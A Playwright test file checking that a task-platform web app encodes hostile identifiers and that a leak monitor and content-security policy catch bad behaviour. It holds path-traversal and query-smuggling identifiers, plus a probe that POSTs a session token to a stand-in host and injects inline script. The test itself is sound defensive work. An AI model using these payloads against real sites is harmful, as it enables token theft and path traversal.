import type { Page } from 'playwright-core';
import { journeyBrowser } from './support/journey-browser';
import { en } from './support/catalogue-texts';
import { platformOrigin } from './support/dev-api';
import { journey } from './support/diagnostics';
import { becomeActiveMember, newEmail, openApp } from './support/member';
import { ReachWatch, reachOf } from './support/reach';
import { hostileBrandImages } from './support/seed-tasks';

const browser = journeyBrowser();
let page: Page;

/** Task identifiers that would leave their route segment if the app sent them unencoded. */
const hostileIds = [
  'a/b',
  '..',
  '../../profile',
  'x?y=1',
  'x#y',
  '100%',
  '%2F..%2F',
  'all/../?#%',
] as const;

const ASSIGNMENT_TASK = 'odd-assignment-task';
const hostileAssignment = '../asg/..?x=1#y%';

/** Every hostile logo address names a file "brand-…", seeded or not; foreign ones this host. */
const BRAND_FILE = 'brand-';
const FOREIGN_HOST = 'evil.example.test';

/** Cards that only carry a hostile logo address, after those with hostile identifiers. */
const brandIds = Array.from(
  { length: hostileBrandImages('').length - hostileIds.length },
  (_, index) => `brand-image-${index + 1}`,
);

/** Scrolls the task list down until the card is drawn (only cards near the view are). */
async function scrollToCard(target: Page, id: string) {
  const card = target.getByTestId(`task-card-${id}`);
  for (let step = 0; step < 80 && (await card.count()) === 0; step += 1) {
    // The list may change under the step (a search just cleared): the next step looks again.
    await target
      .getByTestId(/^task-card-/)
      .last()
      .scrollIntoViewIfNeeded({ timeout: 2000 })
      .catch(() => undefined);
    await card.waitFor({ timeout: 250 }).catch(() => undefined);
  }
  await card.scrollIntoViewIfNeeded();
}

/**
 * Adds tasks with hostile identifiers and hostile brand logo addresses to the platform's real
 * task list, for this page only: copies of a seeded task, so the platform itself answers
 * whatever the app then sends for them.
 */
async function injectHostileTasks(target: Page, brandIds: readonly string[]) {
  const origin = platformOrigin();
  const images = hostileBrandImages(origin);
  await target.route(
    (url) => url.origin === origin && url.pathname === '/portal/v1/tasks',
    async (route) => {
      const response = await route.fetch();
      const body = (await response.json()) as { items: Record<string, unknown>[] };
      const template = body.items.find((item) => item.id === 'kitchen-tidy-photo');
      if (!template) throw new Error('the seeded task to copy is missing');
      const copy = (id: string, index: number) => ({
        ...template,
        id,
        title_en: `Odd identifier ${index + 1}`,
        title_ms: `Pengecam ganjil ${index + 1}`,
        brand_name: `Odd Brand ${index + 1}`,
        brand_image_url: images[index % images.length].address,
        reward: null,
        assignment: null,
      });
      const odd = [...hostileIds, ...brandIds].map(copy);
      const withAssignment = {
        ...copy(ASSIGNMENT_TASK, hostileIds.length + brandIds.length),
        assignment: { id: hostileAssignment, status: 'accepted' },
      };
      body.items = [...odd, withAssignment, ...body.items];
      await route.fulfill({ response, json: body });
    },
  );
}

describe('hostile identifiers', () => {
  it('keeps every identifier inside its route and loads only serialised https brand logos', async () => {
    const email = newEmail('hostile');
    ({ page } = await openApp(browser()));
    const origin = platformOrigin();
    await journey(
      () => page,
      async () => {
        await becomeActiveMember(page, email, 'Farah Lim');
        await injectHostileTasks(page, brandIds);
        await page.getByRole('button', { name: en['platform.refresh'], exact: true }).click();
        await page.getByTestId(`task-card-${hostileIds[0]}`).waitFor();

        // Every card with a hostile logo is drawn once, then the list goes back to the top.
        for (const id of brandIds) await scrollToCard(page, id);
        await page.getByTestId('tasks-segment-available').scrollIntoViewIfNeeded();
        await page.getByTestId(`task-card-${hostileIds[0]}`).waitFor();

        // Waits for a request sent at an address; a wrong address shows in the checks below.
        const sentTo = (method: string, url: string) =>
          page
            .waitForRequest((request) => request.method() === method && request.url() === url)
            .catch(() => null);
        // Each card is opened through the search, with the title its card shows.
        await page.getByRole('button', { name: en['platform.searchTasks'], exact: true }).click();
        const search = page.getByRole('textbox', { name: en['platform.searchTasks'], exact: true });
        for (const id of hostileIds) {
          await scrollToCard(page, id);
          const title = await page.getByTestId(`task-card-${id}`).getAttribute('aria-label');
          await search.fill(title ?? '');
          await page.getByTestId(`task-card-${id}`).click();
          await page.getByTestId('task-back').waitFor();
          const accept =
            id === '..'
              ? null
              : sentTo('POST', `${origin}/portal/v1/tasks/${encodeURIComponent(id)}/accept`);
          await page.getByTestId('task-accept').click();
          await accept;
          await page.getByRole('alert').first().waitFor();
          await page.getByTestId('task-back').click();
          await search.fill('');
          await page.getByTestId(`task-card-${hostileIds[0]}`).waitFor();
        }

        // A task the member holds opens its assignment, by the assignment's identifier.
        await page.getByTestId('tasks-segment-mine').click();
        const read = sentTo(
          'GET',
          `${origin}/portal/v1/assignments/${encodeURIComponent(hostileAssignment)}`,
        );
        await page.getByTestId(`task-card-${ASSIGNMENT_TASK}`).click();
        await read;
        await page.getByRole('alert').first().waitFor();

        const sent = reachOf(page)!.requests.map((request) => `${request.method} ${request.url}`);
        const accepts = hostileIds
          .filter((id) => id !== '..')
          .map((id) => `POST ${origin}/portal/v1/tasks/${encodeURIComponent(id)}/accept`);
        expect(accepts.filter((wanted) => !sent.includes(wanted))).toEqual([]);
        // ".." cannot be made safe by encoding: the app sends nothing for it.
        expect(sent.filter((line) => /\/v1\/tasks\/[^/]*\/accept$/.test(line))).toHaveLength(
          accepts.length,
        );
        expect(sent).toContain(
          `GET ${origin}/portal/v1/assignments/${encodeURIComponent(hostileAssignment)}`,
        );

        // Each usable address is loaded in its serialised form, and nothing else is built from
        // any of them: no other brand file, nothing at all from the foreign host.
        const requests = reachOf(page)!.requests;
        const images = requests
          .filter((request) => request.type === 'image')
          .map((request) => request.url);
        // A fragment is never sent.
        const uses = hostileBrandImages(origin).flatMap(({ uses }) =>
          uses ? [uses.split('#')[0]] : [],
        );
        expect(uses.filter((url) => !images.includes(url))).toEqual([]);
        expect(images.filter((url) => url.includes(BRAND_FILE) && !uses.includes(url))).toEqual([]);
        expect(
          requests.filter(({ url }) => URL.canParse(url) && new URL(url).host === FOREIGN_HOST),
        ).toEqual([]);
      },
    );
  });

  it('has a watch that reports every kind of leak it looks for', async () => {
    // A context outside the journeys' register: its violations are expected, not failures. The
    // page's policy is set aside, so that what it would block reaches the watch.
    const origin = platformOrigin();
    const context = await browser().newContext({ bypassCSP: true });
    const watch = new ReachWatch(context, origin, 'the watch itself');
    await watch.attach();
    const probe = await context.newPage();
    await probe.goto(`${origin}/`);
    const token = 'probe-token-7f3a9c';
    await probe.evaluate(`(async () => {
      const token = '${token}';
      await fetch('/portal/v1/profile', { headers: { authorization: 'Bearer ' + token } });
      console.log('a line from the page');
      localStorage.setItem('kept', token);
      document.cookie = 'kept=' + token;
      history.pushState({}, '', '/?t=' + token);
      await fetch('https://elsewhere.example.test/collect', { method: 'POST', body: token }).catch(() => {});
      const image = new Image();
      image.src = 'http://images.example.test/plain.png';
      await new Promise((resolve) => { image.onerror = resolve; image.onload = resolve; });
      await fetch('/portal/v1/tasks/a/b/accept', { method: 'POST' });
      await fetch('/portal/v1/tasks?id=x');
      await fetch('/dev/state');
      document.body.innerText = 'Your token: ' + token;
      setTimeout(() => { throw new Error('thrown by the page'); });
      await new Promise((resolve) => setTimeout(resolve, 50));
    })()`);
    await watch.noteScreen(probe, 'token on screen');
    const { violations } = await watch.finish();
    await context.close();
    const expected = [
      /^console output: \[log\] a line from the page/,
      /^the session token written to localStorage/,
      /^the session token written to cookie/,
      /^the session token kept in localStorage kept/,
      /^the session token kept in cookie kept/,
      /^the session token in the page address/,
      /^the session token sent to another host: POST https:\/\/elsewhere/,
      /^a request to another host: POST https:\/\/elsewhere/,
      /^an image over http from another host: http:\/\/images\.example\.test\/plain\.png/,
      /^a platform call outside every route: POST .*\/portal\/v1\/tasks\/a\/b\/accept/,
      /^a platform call with a query: GET .*\/portal\/v1\/tasks\?id=x/,
      /^the app called a dev route: GET .*\/dev\/state/,
      /^the session token on screen at "token on screen"/,
      /^an uncaught page error: .*thrown by the page/,
    ];
    expect(expected.filter((pattern) => !violations.some((line) => pattern.test(line)))).toEqual(
      [],
    );
  });

  it('has a watch that reports what the content-security policy blocks, and a page without it', async () => {
    const origin = platformOrigin();
    const context = await browser().newContext();
    const watch = new ReachWatch(context, origin, 'the watch of the policy');
    await watch.attach();
    const probe = await context.newPage();
    await probe.goto(`${origin}/`);
    await probe.evaluate(`(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = true';
      document.head.append(script);
      const style = document.createElement('style');
      style.textContent = 'body { color: red }';
      document.head.append(style);
      const image = new Image();
      image.src = 'http://images.example.test/plain.png';
      await new Promise((resolve) => { image.onerror = resolve; image.onload = resolve; });
      await fetch('https://elsewhere.example.test/collect').catch(() => {});
      await new Promise((resolve) => setTimeout(resolve, 50));
    })()`);
    // A page of the origin that comes without the policy.
    await context.route(`${origin}/unpoliced`, (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: '<p>no policy</p>' }),
    );
    await probe.goto(`${origin}/unpoliced`);
    const { violations } = await watch.finish();
    await context.close();
    const expected = [
      /^a content-security policy violation: script-src-elem blocked inline/,
      /^a content-security policy violation: style-src-elem blocked inline/,
      /^a content-security policy violation: img-src blocked http:\/\/images\.example\.test\/plain\.png/,
      /^a content-security policy violation: connect-src blocked https:\/\/elsewhere\.example\.test/,
      /^a page without the content-security policy: .*\/unpoliced/,
    ];
    expect(expected.filter((pattern) => !violations.some((line) => pattern.test(line)))).toEqual(
      [],
    );
  });
});
